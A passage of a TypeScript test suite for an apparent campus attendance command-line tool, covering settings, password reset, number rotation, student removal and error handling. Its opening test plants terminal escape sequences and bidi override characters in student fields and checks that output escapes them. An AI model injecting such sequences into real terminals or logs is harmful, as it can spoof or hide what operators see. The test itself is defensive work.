    // is shown, so a raw copy could make a line read differently from what is stored.
    db.campuses.rename(number, '강남\u2066 캠퍼스');
    // The memo mixes terminal escape sequences, single control bytes from both ranges, a line
    // break, a NUL and a DEL.
    db.addStudent({
      campusSeq: number,
      number: '1',
      name: '\u202e이서연',
      memo: 'a\u001b]0;owned\u0007b\u001b[2Jc\u009bd\u0085e\r\nf\u0000\u007f',
    });
    await db.recordCheck(db.campuses.require(number), '1', 1, at('2026-03-02T09:00:00'));
    const run = (...args: string[]) => campus(dataDir, args);
    const students = await run('students', '--campus', String(number));
    assert.deepEqual(linesOf(students.stdout), [
      'number\tname\tphoto\tmemo\tstatus\tschool\tgrade\toffice_note',
      '1\t\\u202e이서연\tno\ta\\x1b]0;owned\\x07b\\x1b[2Jc\\x9bd\\x85e f\\x00\\x7f\tactive\t\t\t',
    ]);
    const campuses = await run('campuses');
    assert.match(campuses.stdout, /\t강남\\u2066 캠퍼스\t/);
    const checks = await run('checks', '--campus', String(number), '--day', '2026-03-02');
    assert.match(checks.stdout, /등원 {2}1 {2}\\u202e이서연\n$/);
    // A roster's bad value comes back in the report, escaped too.
    writeFileSync(join(dataDir, 'bad.csv'), 'number,name\n1\u001b[31m,Kim\n');
    const bad = await run(
      'import-students',
      '--campus',
      String(number),
      '--csv',
      join(dataDir, 'bad.csv'),
    );
    assert.match(bad.stderr, /got "1\\x1b\[31m"/);
    // Tab and line feed are left out of the class because the listings use them between fields and
    // rows. A carriage return is included.
    const raw = /[\u0000-\u0008\u000b-\u001f\u007f-\u009f\u200e\u200f\u202a-\u202e\u2066-\u2069]/;
    for (const output of [students, campuses, checks, bad]) {
      assert.doesNotMatch(output.stdout + output.stderr, raw);
    }
  });
});

describe('campus settings of a campus', () => {
  it('renames, sets the time zone, the repeat window, the kiosk networks and the kiosk cards', async (t) => {
    const { dataDir, number } = withCampus(t);
    const n = String(number);
    // The steps run in order on one campus and build on each other. Code 2 is for a value that
    // cannot be read as its flag requires, such as "ten", and code 1 for one that is readable but
    // refused, such as 2000 minutes. Setting just --sound-recorded still reports "close after 10
    // s", so flags that are not given keep their earlier value.
    const steps: [string[], number, RegExp][] = [
      [['rename-campus', '--campus', n, '--name', '  서초 캠퍼스 '], 0, /^Renamed campus/],
      [['rename-campus', '--campus', n, '--name', ' '], 1, /campus name must be 1–100/],
      [['set-time-zone', '--campus', n, '--zone', 'America/New_York'], 0, /America\/New_York/],
      [['set-time-zone', '--campus', n, '--zone', 'Seoul'], 1, /"Seoul" is not an IANA time zone/],
      [['set-repeat-window', '--campus', n, '--minutes', '10'], 0, /repeated-check window/],
      [['set-repeat-window', '--campus', n, '--minutes', 'ten'], 2, /--minutes must be/],
      [['set-repeat-window', '--campus', n, '--minutes', '2000'], 1, /0–1440 minutes/],
      [
        ['set-kiosk-networks', '--campus', n, '203.0.113.0/24', '2001:db8::/32'],
        0,
        /only from 203\.0\.113\.0\/24, 2001:db8::\/32/,
      ],
      [['set-kiosk-networks', '--campus', n, '203.0.113.0/24', 'school'], 1, /school/],
      [
        ['set-door-card', '--campus', n, '--close-after', '10', '--sound-no-match', 'on'],
        0,
        /close after 10 s; sound on a recorded check off, on a no-match on/,
      ],
      [['set-door-card', '--campus', n, '--sound-recorded', 'on'], 0, /close after 10 s/],
      [['set-door-card', '--campus', n, '--close-after', '4'], 2, /--close-after must be 3, 5/],
      [['set-door-card', '--campus', n, '--close-after', '0'], 2, /--close-after must be 3, 5/],
      [['set-door-card', '--campus', n, '--sound-recorded', 'yes'], 2, /must be "on" or "off"/],
    ];
    for (const [args, code, message] of steps) {
      const run = await campus(dataDir, args);
      assert.equal(run.code, code, `${args.join(' ')}: ${run.stderr}`);
      // A successful step answers on stdout and a refused one on stderr. Code 2 is left out of the
      // one-line check because its message is followed by a pointer to the help.
      assert.match(code === 0 ? run.stdout : run.stderr, message, args.join(' '));
      if (code === 1) assertOneLineFailure(run, message, args.join(' '));
    }
    const db = openDb(t, dataDir);
    // The refused steps left no trace: the good name, zone and networks are still there. The name
    // was trimmed, and 10 minutes are stored as 600 seconds.
    assert.deepEqual(db.campuses.require(number), {
      id: 1,
      number,
      loginId: 'gangnam',
      name: '서초 캠퍼스',
      logoFile: null,
      timeZone: 'America/New_York',
      repeatWindowSeconds: 600,
      kioskNetworks: ['203.0.113.0/24', '2001:db8::/32'],
      doorCard: { closeAfterSeconds: 10, soundRecorded: true, soundNoMatch: true },
    });
    db.close();

    // "default" clears a setting to null, and so does naming no network at all. For the card,
    // "never" is the accepted way to get 0 seconds; a plain 0 was refused above.
    for (const args of [
      ['set-time-zone', '--campus', n, '--zone', 'default'],
      ['set-repeat-window', '--campus', n, '--minutes', 'default'],
      ['set-kiosk-networks', '--campus', n],
      ['set-door-card', '--campus', n, '--close-after', 'never'],
    ]) {
      const run = await campus(dataDir, args);
      assert.equal(run.code, 0, run.stderr);
    }
    const reset = openDb(t, dataDir).campuses.require(number);
    // Both sounds are still on, since the last command changed the closing time only.
    assert.deepEqual(
      [reset.timeZone, reset.repeatWindowSeconds, reset.kioskNetworks, reset.doorCard],
      [null, null, null, { closeAfterSeconds: 0, soundRecorded: true, soundNoMatch: true }],
    );
  });

  it('resets the password from stdin, refusing a short one', async (t) => {
    const { dataDir, number } = withCampus(t);
    const reset = (input: string) =>
      campus(dataDir, ['reset-password', '--campus', String(number)], { input });
    assertOneLineFailure(await reset('short\n'), /password must be 8–256/);
    const db = openDb(t, dataDir);
    // The refused reset must leave the old password working.
    assert.notEqual(await db.verifyLogin('gangnam', CAMPUS_LOGIN.password), null);
    const run = await reset('새 비밀번호 2027\n');
    assert.equal(run.stdout, `Set a new password for campus ${number}.\n`);
    // After the reset the old password fails and the new one, spaces and Korean text included,
    // leads to the same campus number.
    assert.equal(await db.verifyLogin('gangnam', CAMPUS_LOGIN.password), null);
    assert.equal((await db.verifyLogin('gangnam', '새 비밀번호 2027'))?.number, number);
  });

  it('rotates the number: the old one stops working at the door and kiosks are told to log in again', async (t) => {
    const { dataDir, number } = withCampus(t);
    // Port 0 lets the system pick a free port. The server uses the same database as the commands
    // and is not restarted, so it has to notice the new number by itself.
    const server = await startServer({
      dbPath: join(dataDir, 'campus.db'),
      dataDir,
      port: 0,
      webRoot: join(dataDir, 'no-web-build'),
    });
    t.after(() => server.close());
    server.db.addStudent({ campusSeq: number, number: '0042', name: '이서연' });
    const check = (seq: number) =>
      postForm(
        server.url,
        '/api/attend/attend_check',
        form({ campus_seq: String(seq), passwd: '0042', mode: '1' }),
      );
    // A recorded check answers with a memo that begins with the student's name. A refusal has null
    // data, which makes the chain undefined, and the comparison with true turns that into false.
    const recorded = (answer: { body: unknown }) =>
      (answer.body as { data: { memo: string } | null }).data?.memo.startsWith('이서연') === true;
    // Checked before the rotation, so that the later failure can be put down to the changed
    // number.
    assert.ok(recorded(await check(number)));

    const run = await campus(dataDir, ['rotate-number', '--campus', String(number)]);
    assert.equal(run.code, 0, run.stderr);
    const next = Number(/is now campus (\d+)\./.exec(run.stdout)?.[1]);
    assert.notEqual(next, number);
    assert.ok(next >= MIN_CAMPUS_NUMBER && next <= MAX_CAMPUS_NUMBER);
    assert.match(run.stdout, /log each kiosk in again/);

    // The old number gets an ordinary answer with a message for the screen, and no student data.
    assert.deepEqual((await check(number)).body, {
      status: 'FAIL',
      message: '등록되지 않은 캠퍼스입니다. 관리자에게 문의해 주세요.',
      data: null,
    });
    assert.ok(recorded(await check(next)));
    // Login id and password survive the rotation. A kiosk that logs in again receives the new
    // number as campus_seq and can go on from there.
    const login = await postForm(
      server.url,
      '/api/attend',
      form({ userid: 'gangnam', password: CAMPUS_LOGIN.password }),
    );
    assert.equal((login.body as { data: { campus_seq: number } }).data.campus_seq, next);
  });
});

describe('campus remove-student', () => {
  it('removes a student, keeping their checks in the books unless --with-checks', async (t) => {
    const { dataDir, number } = withCampus(t);
    const db = openDb(t, dataDir);
    // Three students for three cases: one without checks, one with a photo and two checks to be
    // deleted, and one whose single check is to be kept.
    db.addStudent({ campusSeq: number, number: '1', name: 'Kim' });
    db.addStudent({ campusSeq: number, number: '2', name: 'Lee', photo: await portraitPng('lee') });
    db.addStudent({ campusSeq: number, number: '3', name: 'Park' });
    const campusRow = db.campuses.require(number);
    await db.recordCheck(campusRow, '2', 1, at('2026-03-02T09:00:00'));
    await db.recordCheck(campusRow, '2', 2, at('2026-03-02T17:00:00'));
    await db.recordCheck(campusRow, '3', 1, at('2026-03-02T09:30:00'));
    const remove = (...args: string[]) =>
      campus(dataDir, ['remove-student', '--campus', String(number), ...args]);

    const plain = await remove('--number', '1');
    assert.equal(plain.stdout, `Removed student 1 from campus ${number}.\n`);
    assertOneLineFailure(await remove('--number', '9'), /no student number 9/);

    const kept = await remove('--number', '3');
    // The output is the same as for a student without checks; the count is added only when checks
    // are deleted.
    assert.equal(kept.stdout, `Removed student 3 from campus ${number}.\n`);
    const withChecks = await remove('--number', '2', '--with-checks');
    assert.equal(withChecks.stdout, `Removed student 2 from campus ${number} with 2 checks.\n`);
    assert.deepEqual(db.listStudents(number), []);
    // The check that was kept still gives the number and name of student 3, although that student
    // is no longer on file.
    assert.deepEqual(
      db.listChecks(number, '2026-03-02').map((c) => [c.number, c.name, c.mode]),
      [['3', 'Park', 1]],
    );
    // The photo file went with student 2, so nothing is left on disk.
    assert.deepEqual(readdirSync(join(dataDir, 'photos')), []);
  });
});

describe('campus command line', () => {
  it('answers each failed command with one line and exit code 1', async (t) => {
    const { dataDir, number } = withCampus(t);
    const n = String(number);
    const picture = join(dataDir, 'photo.png');
    const notImage = join(dataDir, 'text.png');
    writeFileSync(picture, await portraitPng('x'));
    writeFileSync(notImage, 'plain text with a .png name');
    const unknown = /campus 99 does not exist/;
    // Campus 99 does not exist in this folder. The import row passes a picture as its roster and
    // still gets the answer about the campus. In the last row the parent folders are missing, and
    // they are not created for the export.
    const cases: [string[], RegExp][] = [
      [['rename-campus', '--campus', '99', '--name', 'X'], unknown],
      [['reset-password', '--campus', '99'], unknown],
      [['rotate-number', '--campus', '99'], unknown],
      [['set-time-zone', '--campus', '99', '--zone', 'Asia/Seoul'], unknown],
      [['set-repeat-window', '--campus', '99', '--minutes', '5'], unknown],
      [['set-kiosk-networks', '--campus', '99'], unknown],
      [['set-logo', '--campus', '99', '--logo', picture], unknown],
      [['set-logo', '--campus', n, '--logo', join(dataDir, 'gone.png')], /gone\.png: no such file/],
      [['add-student', '--campus', '99', '--number', '1', '--name', 'Kim'], unknown],
      [
        ['add-student', '--campus', n, '--number', '1', '--name', 'Kim', '--photo', notImage],
        /PNG/,
      ],
      [['add-student', '--campus', n, '--number', '1a', '--name', 'Kim'], /1–20 digits/],
      [
        ['set-photo', '--campus', n, '--number', '404', '--photo', picture],
        /no student number 404/,
      ],
      [['remove-student', '--campus', '99', '--number', '1'], unknown],
      [['import-students', '--campus', '99', '--csv', picture], unknown],
      [['students', '--campus', '99'], unknown],
      [['checks', '--campus', '99'], unknown],
      [['export-checks', '--campus', '99'], unknown],
      [
        ['export-checks', '--campus', n, '--out', join(dataDir, 'no', 'such', 'dir.csv')],
        /cannot write/,
      ],
    ];
    for (const [args, message] of cases) {
      // Every command gets the same password line, so that one which reads standard input fails
      // for the tested reason and not for lack of a password.
      const run = await campus(dataDir, args, { input: 'long-enough\n' });
      assertOneLineFailure(run, message, args.join(' '));
      // A failed command prints nothing on stdout, so output sent into a file or another program
      // holds no half result.
      assert.equal(run.stdout, '', args.join(' '));
    }
    const db = openDb(t, dataDir);
    assert.deepEqual(
      db.listStudents(number),
      [],
      'a student whose photo failed is not left behind',
    );
    assert.deepEqual(readdirSync(join(dataDir, 'photos')), []);
  });

  it('answers a wrong command line with exit code 2 and a pointer to help', async (t) => {
    const { dataDir, number } = withCampus(t);
    const n = String(number);
    // These fail on their form alone: an unknown command, a missing flag, a campus that is no
    // number, a day that does not exist, an extra argument, a value for a flag that takes none,
    // and no command at all.
    const cases: string[][] = [
      ['frobnicate'],
      ['add-student', '--campus', n, '--number', '1'],
      ['checks', '--campus', 'first'],
      ['checks', '--campus', n, '--day', '2026-02-30'],
      ['students', '--campus', n, 'extra'],
      ['remove-student', '--campus', n, '--number', '1', '--with-checks=yes'],
      [],
    ];
    for (const args of cases) {
      const run = await campus(dataDir, args);
      assert.equal(run.code, 2, args.join(' '));
      // Two forms are accepted: the error followed by the pointer to help, or the usage text,
      // which begins the output itself.
      assert.match(
        run.stderr,
        /^(campus: .*\nRun "npm run campus -- help"|Usage:)/,
        args.join(' '),
      );
    }
  });

  it('prints help listing every command', async (t) => {
    // An empty folder is enough, since help needs no campus.
    const run = await campus(tempDir(t), ['help']);
    assert.equal(run.code, 0);
    for (const command of [
      'add-campus',
      'rename-campus',
      'reset-password',
      'rotate-number',
      'set-time-zone',
      'set-repeat-window',
      'set-kiosk-networks',
      'set-door-card',
      'set-logo',
      'campuses',
      'add-student',
      'remove-student',
      'import-students',
      'set-photo',
      'students',
      'checks',
      'export-checks',
    ]) {
      // The line must begin with two spaces and the exact name, followed by a space or the line's
      // end. Thus "students" is not satisfied by the line for "import-students".
      assert.match(run.stdout, new RegExp(`^  ${command}( |$)`, 'm'));
    }
    assert.match(run.stdout, /Passwords are never taken from the command line/);
  });
});
